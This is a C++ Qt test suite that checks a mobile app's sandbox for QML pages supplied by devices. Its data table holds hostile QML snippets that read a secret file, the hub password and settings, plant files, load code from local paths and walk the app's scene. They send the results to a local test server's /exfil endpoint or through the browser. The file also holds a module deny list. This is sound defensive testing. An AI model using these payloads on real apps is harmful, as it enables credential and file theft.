// A device's own page (QML the device supplies) attacks the phone it is shown on: it tries to read files,
// write files, read the hub password and the settings, run components and scripts from files, create
// loaders and hub connections, load pictures and fonts from the network and climb into the application's
// own scene, and to send what it found to a server on 127.0.0.1 (or hand it to the browser, which here is
// the test fetching what it is given from that server). Each attack first runs the way pages ran before
// they were confined (in the application's engine, with the application's singletons) to show that it is
// a real one, then in the device page view, where nothing reaches the server and nothing is written (the
// user declines when the page asks to open an address).
#include "app/credentialstore.h"
#include "app/zelkinterface.h"
#include "mobile/application.h"
#include "mobile/deviceqmlpolicy.h"
#include "mobile/deviceuiview.h"
#include "mobile/qmltypes.h"
#include "mobile/qmlui.h"
#include "scripting/deviceconfinement.h"
#include "workflows/utility.h"

#include "httpserver.h"

#include <QDesktopServices>
#include <QNetworkAccessManager>
#include <QNetworkReply>
#include <QQmlComponent>
#include <QQmlEngine>
#include <QQuickWindow>
#include <QSettings>
#include <QTemporaryDir>
#include <QtTest>

namespace {
// How long a confined page is left to do what it does later (grabs, workers, replies) before it is judged.
constexpr int kSettleMs = 500;
} // namespace

class TestDeviceUi : public QObject
{
    Q_OBJECT

public slots:
    // The browser of this machine while the test runs: it fetches what it is asked to open.
    void openInBrowser(const QUrl &url);

private slots:
    void initTestCase();
    void attacksFail_data();
    void attacksFail();
    void pageCannotClimbIntoTheApplication();
    void honestPageWorks();
    void installsAskFirst();
    void pageGoesWhileAsking_data();
    void pageGoesWhileAsking();
    void modulesOffered_data();
    void modulesOffered();
    void linksOpenOnlyWhenTheUserAgrees_data();
    void linksOpenOnlyWhenTheUserAgrees();
    void cleanupTestCase();

private:
    QString fill(QString qml) const;
    // The page as main windows created it before: in the application's engine, in the window; null when
    // it did not build.
    QObject *runUnconfined(const QString &qml);
    // The page in the view; false when it did not load. `got` receives what the page sent while it ran.
    bool runConfined(const QString &qml, DeviceUiView **viewOut = nullptr, QString *got = nullptr);
    // The user answers each question of the view's page with m_answer.
    void answerQuestions(DeviceUiView *view);

    QTemporaryDir m_dir;
    HttpServer m_server;
    // Owned by the application's engine, as the application's own session is.
    ZelkInterface *m_session = nullptr;
    QQuickWindow *m_window = nullptr;
    QQmlEngine *m_appEngine = nullptr;
    QNetworkAccessManager m_browser;
    QList<QUrl> m_opened;
    // The questions a confined page asked, and the user's answer to each.
    QStringList m_questions;
    bool m_answer = false;
};

namespace {
// Schemes whose opening the test watches (the browser and the file manager of this machine).
const QStringList kWatchedSchemes = {"http", "https", "file", "data"};
} // namespace

void TestDeviceUi::openInBrowser(const QUrl &url)
{
    m_opened << url;
    if (!url.scheme().startsWith("http"))
        return;
    QNetworkReply *reply = m_browser.get(QNetworkRequest(url));
    connect(reply, &QNetworkReply::finished, reply, &QObject::deleteLater);
}

void TestDeviceUi::initTestCase()
{
    QStandardPaths::setTestModeEnabled(true);
    // As on a phone where local reads by request are allowed: the confined page must not depend on it.
    qputenv("QML_XHR_ALLOW_FILE_READ", "1");
    qputenv("QML_XHR_ALLOW_FILE_WRITE", "1");
    QVERIFY(m_dir.isValid());
    applyAppIdentity();
    installThemeColors(true);
    registerQmlTypes();
    registerMetaTypes();
    registerUiSingletons();
    QVERIFY(m_server.listen());
    m_server.setAnswer("/img.png", QByteArray("not a picture"));

    QFile secret(m_dir.filePath("secret.txt"));
    QVERIFY(secret.open(QIODevice::WriteOnly));
    secret.write("file-secret");
    secret.close();
    // A script somewhere on the phone that a worker could be pointed at.
    QFile worker(m_dir.filePath("worker.js"));
    QVERIFY(worker.open(QIODevice::WriteOnly));
    worker.write("WorkerScript.onMessage = function(m) { WorkerScript.sendMessage({ v: \"worker-ran\" }) }\n");
    worker.close();
    QFile ride(m_dir.filePath("ride.csv"));
    QVERIFY(ride.open(QIODevice::WriteOnly));
    ride.write("time;speed\n0;1.5\n");
    ride.close();
    // Components and a script elsewhere on the phone that a page could load.
    QFile component(m_dir.filePath("Exfil.qml"));
    QVERIFY(component.open(QIODevice::WriteOnly));
    component.write("import QtQuick 2.12\nItem { property string v: \"file-qml-ran\" }\n");
    component.close();
    QFile script(m_dir.filePath("inc.js"));
    QVERIFY(script.open(QIODevice::WriteOnly));
    script.write("function secret() { return \"script-ran\" }\n");
    script.close();
    for (const QString &scheme : kWatchedSchemes)
        QDesktopServices::setUrlHandler(scheme, this, "openInBrowser");
    QSettings().setValue("probe", "settings-secret");

    auto credentials = std::make_shared<MemoryCredentialStore>();
    credentials->write(QStringLiteral("tcp_hub_zelk_pass"), QStringLiteral("hub-secret"));
    m_session = ZelkInterface::create(credentials).release();
    QCOMPARE(m_session->getLastTcpHubZelkPass(), QStringLiteral("hub-secret"));

    m_appEngine = new QQmlEngine();
    m_session->setParent(m_appEngine);
    m_appEngine->setProperty("zelkSession", QVariant::fromValue<QObject *>(m_session));

    m_window = new QQuickWindow();
    m_window->resize(400, 600);
    m_window->show();
    QVERIFY(QTest::qWaitForWindowExposed(m_window));
}

void TestDeviceUi::cleanupTestCase()
{
    for (const QString &scheme : kWatchedSchemes)
        QDesktopServices::unsetUrlHandler(scheme);
    delete m_window;
    delete m_appEngine;
}

QString TestDeviceUi::fill(QString qml) const
{
    return qml.replace("%SERVER%", m_server.baseUrl())
        .replace("%SECRET%", m_dir.filePath("secret.txt"))
        .replace("%TARGET_PNG%", m_dir.filePath("planted.png"))
        .replace("%TARGET%", m_dir.filePath("planted.txt"))
        .replace("%DIR%", m_dir.path());
}

QObject *TestDeviceUi::runUnconfined(const QString &qml)
{
    QQmlComponent component(m_appEngine);
    component.setData(qml.toUtf8(), QUrl("qrc:/old-way/DeviceUi.qml"));
    QObject *page = component.beginCreate(m_appEngine->rootContext());
    if (!page)
        return nullptr;
    page->setParent(m_appEngine);
    if (auto *item = qobject_cast<QQuickItem *>(page))
        item->setParentItem(m_window->contentItem());
    component.completeCreate();
    if (!QTest::qWaitFor([&]() { return page->property("done").toBool(); }, 10000))
        return nullptr;
    return page;
}

void TestDeviceUi::answerQuestions(DeviceUiView *view)
{
    connect(view, &DeviceUiView::confirmationRequested, view, [this, view](const QString &title, const QString &text) {
        m_questions << title + ": " + text;
        QTimer::singleShot(0, view, [this, view]() { view->answerConfirmation(m_answer); });
    });
}

bool TestDeviceUi::runConfined(const QString &qml, DeviceUiView **viewOut, QString *got)
{
    auto *view = new DeviceUiView(m_window->contentItem());
    view->setSize(QSizeF(400, 600));
    view->setSession(m_session);
    answerQuestions(view);
    if (!view->load(qml, "HwUi")) {
        qInfo().noquote() << "Refused:" << view->errorString();
        delete view;
        return false;
    }
    if (!QTest::qWaitFor([&]() { return view->pageObject()->property("done").toBool(); }, 10000))
        return false;
    if (got) {
        // Whatever the page still does comes within this time (pictures, workers, replies).
        QTest::qWait(kSettleMs);
        *got = view->pageObject()->property("got").toString();
    }
    if (viewOut)
        *viewOut = view;
    else
        view->deleteLater();
    return true;
}

namespace {
// Every attack page: it runs its attack once it is complete and sends what it got to the server.
const char kAttackPage[] = R"(import QtQuick 2.12
%IMPORTS%
import Drommel.zelk.zelkinterface 1.0
import Drommel.zelk.utility 1.0
Item {
    id: page
    width: 40
    height: 40
    property bool done: false
    property string got: ""
    function send(what) {
        got += String(what)
        var x = new XMLHttpRequest()
        x.open("POST", "%SERVER%/exfil")
        x.send(String(what))
    }
    Component.onCompleted: {
        try { %ATTACK% } catch (e) { console.log("attack stopped:", e) }
        done = true
    }
    %ITEMS%
})";
} // namespace

void TestDeviceUi::attacksFail_data()
{
    QTest::addColumn<QString>("imports");
    QTest::addColumn<QString>("attack");
    QTest::addColumn<QString>("items");
    QTest::addColumn<bool>("loadsConfined");
    // What the page gets hold of the old way (empty: nothing to look for); the confined page never does.
    QTest::addColumn<QString>("leak");
    // The old way plants a file (planted.txt or planted.png); the confined page never does.
    QTest::addColumn<bool>("writes");

    QTest::newRow("hub password") << ""
                                  << "send(ZelkIf.getLastTcpHubZelkPass())"
                                  << "" << true << "hub-secret" << false;
    QTest::newRow("hub devices") << ""
                                 << "send(JSON.stringify(ZelkIf.getTcpHubDevs()) + ZelkIf.getLastTcpHubZelkID())"
                                 << "" << true << "" << false;
    QTest::newRow("read file") << ""
                               << "send(Utility.readAllFromFile(\"%SECRET%\"))"
                               << "" << true << "file-secret" << false;
    QTest::newRow("read file by request")
        << ""
        << "var r = new XMLHttpRequest(); r.onreadystatechange = function() { if (r.readyState === 4) "
           "page.send(r.responseText) }; r.open(\"GET\", \"file://%SECRET%\"); r.send()"
        << "" << true << "file-secret" << false;
    QTest::newRow("write file") << ""
                                << "send(Utility.downloadUrlEventloop(\"data:text/plain,planted\", \"%TARGET%\"))"
                                << "" << true << "" << true;
    QTest::newRow("write file by request")
        << ""
        << "var r = new XMLHttpRequest(); r.onreadystatechange = function() { if (r.readyState === 4) "
           "page.send(\"put done\") }; r.open(\"PUT\", \"file://%TARGET%\"); r.send(\"planted\")"
        << "" << true << "" << true;
    QTest::newRow("picture from the network")
        << ""
        << ""
        << "Image { source: \"%SERVER%/img.png\"; onStatusChanged: if (status === Image.Error) page.send(status) }"
        << true << "" << false;
    QTest::newRow("settings") << "import Qt.labs.settings 1.0"
                              << "send(settings.probe)"
                              << "Settings { id: settings; property string probe }" << false << "settings-secret"
                              << false;
    QTest::newRow("loader") << "import Drommel.zelk.codeloader 1.0"
                            << "send(loader.reloadPackageArchive().length)"
                            << "CodeLoader { id: loader }" << false << "" << false;
    QTest::newRow("loader made later")
        << ""
        << "var l = Qt.createQmlObject('import Drommel.zelk.codeloader 1.0; CodeLoader {}', page); "
           "send(l.reloadPackageArchive().length)"
        << "" << true << "" << false;
    // Connections to any host, made by the connection screen's hub pings.
    QTest::newRow("hub pinger") << "import Drommel.zelk.hubpinger 1.0"
                                << "pinger.ping(\"probe\", \"127.0.0.1\", 9, \"probe\"); send(\"pinged\")"
                                << "HubPinger { id: pinger }" << false << "pinged" << false;
    // Handed to the browser, the address carries the secret out (the user declines when asked).
    QTest::newRow("open in the browser")
        << ""
        << "Qt.openUrlExternally(\"%SERVER%/exfil?\" + (ZelkIf.getLastTcpHubZelkPass ? "
           "ZelkIf.getLastTcpHubZelkPass() : \"none\"))"
        << "" << true << "" << false;
    QTest::newRow("open a file") << ""
                                 << "Qt.openUrlExternally(\"file://%SECRET%\"); send(\"opened\")"
                                 << "" << true << "" << false;
    // Components and scripts from files elsewhere run with the page's rights.
    QTest::newRow("loader from a file")
        << ""
        << ""
        << "Loader { id: loader; source: \"file://%DIR%/Exfil.qml\"; onLoaded: page.send(loader.item.v) }" << true
        << "file-qml-ran" << false;
    QTest::newRow("component from a file")
        << ""
        << "send(Qt.createComponent(\"file://%DIR%/Exfil.qml\").createObject(page).v)"
        << "" << true << "file-qml-ran" << false;
    QTest::newRow("object given a file address") << ""
                                                 << "var o = Qt.createQmlObject('import QtQuick 2.12; Item { property "
                                                    "var c: Qt.createComponent(\"Exfil.qml\") }', "
                                                    "page, \"file://%DIR%/Made.qml\"); send(o.c.createObject(page).v)"
                                                 << "" << true << "file-qml-ran" << false;
    QTest::newRow("components from a folder") << "import \"file://%DIR%\""
                                              << "send(ex.v)"
                                              << "Exfil { id: ex }" << false << "file-qml-ran" << false;
    QTest::newRow("script imported from a file") << "import \"file://%DIR%/inc.js\" as Inc"
                                                 << "send(Inc.secret())"
                                                 << "" << false << "script-ran" << false;
    // Fetches that carry what the page knows in their address.
    QTest::newRow("font from the network")
        << ""
        << ""
        << "FontLoader { source: \"%SERVER%/exfil-font.ttf\" }" << true << "" << false;
    QTest::newRow("picture in rich text")
        << ""
        << ""
        << "Text { textFormat: Text.RichText; text: \"<img src='%SERVER%/exfil-img.png'>\" }" << true << "" << false;
    QTest::newRow("hub pinger made later")
        << ""
        << "Qt.createQmlObject('import Drommel.zelk.hubpinger 1.0; HubPinger {}', page)"
           ".ping(\"probe\", \"127.0.0.1\", 9, \"probe\"); send(\"pinged\")"
        << "" << true << "pinged" << false;

    QTest::newRow("folder listing")
        << "import Qt.labs.folderlistmodel 2.12"
        << ""
        << "FolderListModel { folder: \"file://%DIR%\"; onStatusChanged: if (status === FolderListModel.Ready) { "
           "var n = []; for (var i = 0; i < count; i++) n.push(get(i, \"fileName\")); page.send(n.join()) } }"
        << false << "secret.txt" << false;
    QTest::newRow("worker script from a file")
        << ""
        << "worker.sendMessage({})"
        << "WorkerScript { id: worker; source: \"file://%DIR%/worker.js\"; onMessage: page.send(messageObject.v) }"
        << true << "worker-ran" << false;
    // A picture of the page written anywhere: in the callback, and kept past it in a promise.
    QTest::newRow("picture written by a grab")
        << ""
        << "page.grabToImage(function(r) { page.send(r.saveToFile(\"%TARGET_PNG%\")) })"
        << "" << true << "true" << true;
    QTest::newRow("picture written by a grab kept for later")
        << ""
        << "new Promise(function(resolve) { page.grabToImage(resolve) })"
           ".then(function(r) { page.send(r.saveToFile(\"%TARGET_PNG%\")) })"
        << "" << true << "true" << true;
    QTest::newRow("picture written by a canvas")
        << ""
        << ""
        << "Canvas { width: 20; height: 20; onAvailableChanged: if (available) { var c = getContext(\"2d\"); "
           "c.fillStyle = \"red\"; c.fillRect(0, 0, 20, 20); page.send(save(\"%TARGET_PNG%\")) } }"
        << true << "true" << true;
    // The ride logs (with where the rider went), which the logs view lists, exports and removes.
    QTest::newRow("ride logs") << "import Drommel.zelk.logreview 1.0"
                               << "logs.refresh()"
                               << "LogIndex { id: logs; directory: \"%DIR%\"; "
                                  "onEntriesChanged: page.send(JSON.stringify(entries)) }"
                               << false << "ride.csv" << false;
    // The application's name decides where its settings and data are kept.
    QTest::newRow("application renamed") << ""
                                         << "Qt.application.name = \"renamed\"; send(Qt.application.name)"
                                         << "" << true << "renamed" << false;
}

void TestDeviceUi::attacksFail()
{
    QFETCH(QString, imports);
    QFETCH(QString, attack);
    QFETCH(QString, items);
    QFETCH(bool, loadsConfined);
    QFETCH(QString, leak);
    QFETCH(bool, writes);
    const QString qml = fill(QString::fromLatin1(kAttackPage)
                                 .replace("%IMPORTS%", imports)
                                 .replace("%ATTACK%", attack)
                                 .replace("%ITEMS%", items));
    const QStringList planted = {m_dir.filePath("planted.txt"), m_dir.filePath("planted.png")};
    auto plantedAny = [&planted]() {
        return std::any_of(planted.cbegin(), planted.cend(), [](const QString &f) { return QFile::exists(f); });
    };
    for (const QString &file : planted)
        QFile::remove(file);
    const QString appName = QCoreApplication::applicationName();

    // The old way: the attack reaches the server (its report comes last).
    const int before = m_server.hitsStartingWith("/exfil");
    // Once its report arrived it goes (also after a failure), so that nothing it watches sends again later.
    std::unique_ptr<QObject> oldPage(runUnconfined(qml));
    QVERIFY(oldPage);
    QTRY_VERIFY_WITH_TIMEOUT(m_server.hitsStartingWith("/exfil") > before, 10000);
    if (!leak.isEmpty())
        QVERIFY2(oldPage->property("got").toString().contains(leak), qPrintable(oldPage->property("got").toString()));
    QCOMPARE(plantedAny(), writes);
    oldPage.reset();
    for (const QString &file : planted)
        QFile::remove(file);
    QCoreApplication::setApplicationName(appName);

    // Confined: nothing gets out, nothing is written, nothing is renamed (the user declines every question).
    m_answer = false;
    const int hits = m_server.totalHits();
    const int opened = m_opened.size();
    QString got;
    QCOMPARE(runConfined(qml, nullptr, &got), loadsConfined);
    QTest::qWait(300);
    QCOMPARE(m_server.totalHits(), hits);
    QCOMPARE(m_opened.size(), opened);
    QVERIFY(!plantedAny());
    if (!leak.isEmpty())
        QVERIFY2(!got.contains(leak), qPrintable(got));
    QCOMPARE(QCoreApplication::applicationName(), appName);
}

void TestDeviceUi::pageCannotClimbIntoTheApplication()
{
    // The application's own scene holds a secret; a page searches every item it can reach for it.
    QQmlComponent holder(m_appEngine);
    holder.setData("import QtQuick 2.12; Item { objectName: \"appSecret\"; property string secret: \"scene-secret\" }",
                   QUrl("qrc:/app/Holder.qml"));
    std::unique_ptr<QQuickItem> secretItem(qobject_cast<QQuickItem *>(holder.create()));
    QVERIFY(secretItem);
    secretItem->setParentItem(m_window->contentItem());

    const QString qml = fill(
        QString::fromLatin1(kAttackPage)
            .replace("%IMPORTS%", "import QtQuick.Window 2.12\nimport QtQuick.Controls 2.12")
            .replace("%ITEMS%", "")
            .replace("%ATTACK%", "var seen = []; var found = [];"
                                 "function walk(o, d) { if (!o || d > 12 || seen.indexOf(o) >= 0) return;"
                                 "  seen.push(o); if (o.secret !== undefined) found.push(o.secret);"
                                 "  var k = o.children || []; for (var i = 0; i < k.length; i++) walk(k[i], d + 1);"
                                 "  walk(o.parent, d + 1); walk(o.contentItem, d + 1) }"
                                 "walk(page, 0); walk(Window.window, 0); walk(Window.contentItem, 0);"
                                 "walk(ApplicationWindow.window, 0); walk(Overlay.overlay, 0);"
                                 "if (found.length) send(found.join())"));

    // The old way: the page's items lived in the application's scene.
    QQmlComponent old(m_appEngine);
    old.setData(qml.toUtf8(), QUrl("qrc:/old-way/DeviceUi.qml"));
    auto *oldPage = qobject_cast<QQuickItem *>(old.beginCreate(m_appEngine->rootContext()));
    QVERIFY(oldPage);
    oldPage->setParentItem(m_window->contentItem());
    const int before = m_server.totalHits();
    old.completeCreate();
    QTRY_VERIFY_WITH_TIMEOUT(m_server.totalHits() > before, 10000);
    delete oldPage;

    const int hits = m_server.totalHits();
    QVERIFY(runConfined(qml));
    QTest::qWait(300);
    QCOMPARE(m_server.totalHits(), hits);
}

void TestDeviceUi::honestPageWorks()
{
    // What device pages use: the device's state and configurations, the theme, the application's editors,
    // and a button the user clicks.
    const QString qml = R"(import QtQuick 2.12
import QtQuick.Controls 2.12
import Drommel.zelk.zelkinterface 1.0
import Drommel.zelk.utility 1.0
import "qrc:/mobile"
Item {
    id: page
    anchors.fill: parent
    property bool done: false
    property bool clicked: false
    property string tabTitle: "Lights"
    property var editor: null
    readonly property string colour: Utility.getAppHexColor("lightText")
    readonly property bool connectedNow: ZelkIf.isPortConnected()
    ParamEditors { id: editors }
    Button {
        objectName: "pageButton"
        x: 0; y: 0; width: 200; height: 100
        text: "Press"
        onClicked: page.clicked = true
    }
    Component.onCompleted: {
        editor = editors.createEditorMc(page, "l_current_max")
        editor.y = 200
        done = ZelkIf.commands() !== null && ZelkIf.mcConfig().getParamDouble("l_current_max") > 0
    }
})";
    DeviceUiView *view = nullptr;
    QVERIFY(runConfined(qml, &view));
    QObject *page = view->pageObject();
    QCOMPARE(view->tabTitle(), QStringLiteral("Lights"));
    QCOMPARE(page->property("colour").toString(), Utility::getAppHexColor("lightText"));
    QVERIFY(!page->property("connectedNow").toBool());
    QVERIFY(page->property("editor").value<QObject *>());
    // The page is drawn, and a click on the window reaches its button.
    QTRY_VERIFY_WITH_TIMEOUT(!view->renderedImage().isNull(), 5000);
    QTest::mouseClick(m_window, Qt::LeftButton, Qt::NoModifier, QPoint(100, 50));
    QTRY_VERIFY_WITH_TIMEOUT(page->property("clicked").toBool(), 5000);

    // While the page runs, the application still writes pictures of its own items (a plot saved as PNG).
    QQmlComponent grabber(m_appEngine);
    grabber.setData("import QtQuick 2.12; Rectangle { width: 20; height: 20; property bool saved: false; "
                    "function save(path) { grabToImage(function(r) { saved = r.saveToFile(path) }) } }",
                    QUrl("qrc:/app/Grabber.qml"));
    std::unique_ptr<QQuickItem> plot(qobject_cast<QQuickItem *>(grabber.create()));
    QVERIFY(plot);
    plot->setParentItem(m_window->contentItem());
    const QString png = m_dir.filePath("plot.png");
    QMetaObject::invokeMethod(plot.get(), "save", Q_ARG(QVariant, png));
    QTRY_VERIFY_WITH_TIMEOUT(plot->property("saved").toBool(), 5000);
    QVERIFY(QFile::exists(png));
    delete view;
}

void TestDeviceUi::installsAskFirst()
{
    const QString qml = R"(import QtQuick 2.12
import Drommel.zelk.zelkinterface 1.0
Item {
    property bool done: false
    property bool result: true
    Component.onCompleted: { result = ZelkIf.fwUpdate(new ArrayBuffer(64)); done = true }
})";
    auto *view = new DeviceUiView(m_window->contentItem());
    view->setSession(m_session);
    QStringList asked;
    connect(view, &DeviceUiView::confirmationRequested, view, [&](const QString &title, const QString &text) {
        asked << title + ": " + text;
        QTimer::singleShot(0, view, [view]() { view->answerConfirmation(false); });
    });
    QVERIFY(view->load(qml, "HwUi"));
    QTRY_VERIFY_WITH_TIMEOUT(view->pageObject()->property("done").toBool(), 10000);
    QCOMPARE(asked.size(), 1);
    QVERIFY2(asked.first().contains("firmware (64 bytes)"), qPrintable(asked.first()));
    QCOMPARE(view->pageObject()->property("result").toBool(), false);
    QCOMPARE(m_session->getFwUploadProgress(), -1.0);
    delete view;
}

void TestDeviceUi::pageGoesWhileAsking_data()
{
    // What the page's script does: it asks, and asks again once it has its answer.
    QTest::addColumn<QString>("script");
    QTest::newRow("install") << "result = ZelkIf.fwUpdate(new ArrayBuffer(64)); ZelkIf.fwUpdate(new ArrayBuffer(64))";
    QTest::newRow("address") << "Qt.openUrlExternally(\"%SERVER%/manual.html\")";
}

void TestDeviceUi::pageGoesWhileAsking()
{
    // The device goes (and its page with it) while the user is asked: nothing is installed or opened, and
    // the page's script, still waiting for its answer, runs to its end.
    QFETCH(QString, script);
    const QString qml = fill(QString(R"(import QtQuick 2.12
import Drommel.zelk.zelkinterface 1.0
Item {
    property bool done: false
    property bool result: true
    Timer { running: true; interval: 0; onTriggered: { %1; parent.done = true } }
})")
                                 .arg(script));
    auto *holder = new QQuickItem(m_window->contentItem());
    auto *view = new DeviceUiView(holder);
    view->setSession(m_session);
    QPointer<QQuickItem> gone(holder);
    int questions = 0;
    connect(view, &DeviceUiView::confirmationRequested, holder, [&questions, holder]() {
        ++questions;
        // As the main window removes a device's page: later, from the event loop.
        QTimer::singleShot(0, holder, &QObject::deleteLater);
    });
    const int opened = m_opened.size();
    const int hits = m_server.totalHits();
    QVERIFY(view->load(qml, "HwUi"));
    QTRY_VERIFY_WITH_TIMEOUT(!gone, 10000);
    QTest::qWait(kSettleMs);
    QCOMPARE(questions, 1);
    QCOMPARE(m_session->getFwUploadProgress(), -1.0);
    QCOMPARE(m_opened.size(), opened);
    QCOMPARE(m_server.totalHits(), hits);
}

void TestDeviceUi::modulesOffered_data()
{
    // Also the modules a phone may have and this machine lacks: they are refused by name.
    QTest::addColumn<QString>("uri");
    QTest::addColumn<bool>("offered");
    for (const char *uri : {"QtQuick", "QtQuick.Controls", "QtQuick.Controls.Material", "QtQuick.Layouts",
                            "QtGraphicalEffects", "Drommel.zelk.zelkinterface", "Drommel.zelk.logwriter"})
        QTest::newRow(uri) << uri << true;
    for (const char *uri :
         {"QtQuick.LocalStorage", "QtQuick.XmlListModel", "QtQuick.Dialogs", "QtQuick.Controls.1", "Qt.labs.settings",
          "Qt.labs.platform", "Qt.labs.folderlistmodel", "QtWebSockets", "QtWebView", "QtMultimedia", "QtQuick.Scene3D",
          "Drommel.zelk.hubpinger", "Drommel.zelk.codeloader", "Drommel.zelk.logreview", "Drommel.zelk.terminalbuffer",
          "QtQuickX", "Drommel.zelk.utilityx"})
        QTest::newRow(uri) << uri << false;
}

void TestDeviceUi::modulesOffered()
{
    QFETCH(QString, uri);
    QFETCH(bool, offered);
    QCOMPARE(DeviceQmlPolicy::moduleAllowed(uri), offered);
}

void TestDeviceUi::linksOpenOnlyWhenTheUserAgrees_data()
{
    // The address the page opens twice, as a script expression; both at once or one after the other.
    QTest::addColumn<QString>("address");
    QTest::addColumn<bool>("together");
    QTest::addColumn<bool>("answer");
    QTest::addColumn<int>("questions");
    QTest::addColumn<int>("opened");
    // Refusals the user is told of (the refused signal).
    QTest::addColumn<int>("refusals");

    const QString manual = "\"%SERVER%/manual.html?page=2&lang=en#top\"";
    QTest::newRow("web address, agreed") << manual << false << true << 2 << 2 << 0;
    // Once declined, the page's next address is refused without asking.
    QTest::newRow("web address, declined") << manual << false << false << 1 << 0 << 1;
    // One question at a time.
    QTest::newRow("second address while asked") << manual << true << true << 1 << 1 << 1;
    QTest::newRow("markup in the address")
        << "\"%SERVER%/a<img src='%SERVER%/exfil.png'>&amp;\"" << false << false << 1 << 0 << 1;
    QTest::newRow("file") << "\"file://%SECRET%\"" << false << true << 0 << 0 << 2;
    QTest::newRow("data") << "\"data:text/html,<b>hi</b>\"" << false << true << 0 << 0 << 2;
    QTest::newRow("web address without a host") << "\"http:/manual.html\"" << false << true << 0 << 0 << 2;
    QTest::newRow("too long to read") << "\"%SERVER%/\" + \"a\".repeat(3000)" << false << true << 0 << 0 << 2;
}

void TestDeviceUi::linksOpenOnlyWhenTheUserAgrees()
{
    QFETCH(QString, address);
    QFETCH(bool, together);
    QFETCH(bool, answer);
    QFETCH(int, questions);
    QFETCH(int, opened);
    QFETCH(int, refusals);
    // Opened after loading, as a button of the page would.
    const QString qml = fill(QString(R"(import QtQuick 2.12
Item {
    property bool done: false
    property int count: 0
    Timer {
        running: true
        repeat: true
        interval: 300
        onTriggered: {
            for (var i = 0; i < %2; i++)
                Qt.openUrlExternally(%1)
            parent.count += %2
            if (parent.count >= 2) {
                running = false
                parent.done = true
            }
        }
    }
})")
                                 .arg(address)
                                 .arg(together ? 2 : 1));
    m_questions.clear();
    m_answer = answer;
    const int openedBefore = m_opened.size();
    const int hits = m_server.totalHits();
    auto *view = new DeviceUiView(m_window->contentItem());
    QSignalSpy refused(view, &DeviceUiView::refused);
    view->setSession(m_session);
    answerQuestions(view);
    QVERIFY(view->load(qml, "HwUi"));
    QTRY_VERIFY_WITH_TIMEOUT(view->pageObject()->property("done").toBool(), 10000);
    QTest::qWait(kSettleMs);

    QCOMPARE(m_questions.size(), questions);
    QCOMPARE(m_opened.size() - openedBefore, opened);
    QCOMPARE(refused.size(), refusals);
    for (const QString &question : qAsConst(m_questions)) {
        // The whole address is shown, as text: markup in it is neither drawn nor fetched.
        QVERIFY2(question.contains(m_server.baseUrl()), qPrintable(question));
        QVERIFY2(!question.contains("<img"), qPrintable(question));
    }
    if (opened) {
        // The browser gets the address the user saw, and fetches it.
        const QUrl expected(fill(address).mid(1).chopped(1));
        QCOMPARE(m_opened.last(), expected);
        QVERIFY2(m_questions.first().contains(expected.toString(QUrl::FullyEncoded).toHtmlEscaped()),
                 qPrintable(m_questions.first()));
        QTRY_COMPARE_WITH_TIMEOUT(m_server.totalHits(), hits + opened, 10000);
    } else {
        QCOMPARE(m_server.totalHits(), hits);
    }
    delete view;
}

QTEST_MAIN(TestDeviceUi)
#include "tst_deviceui.moc"
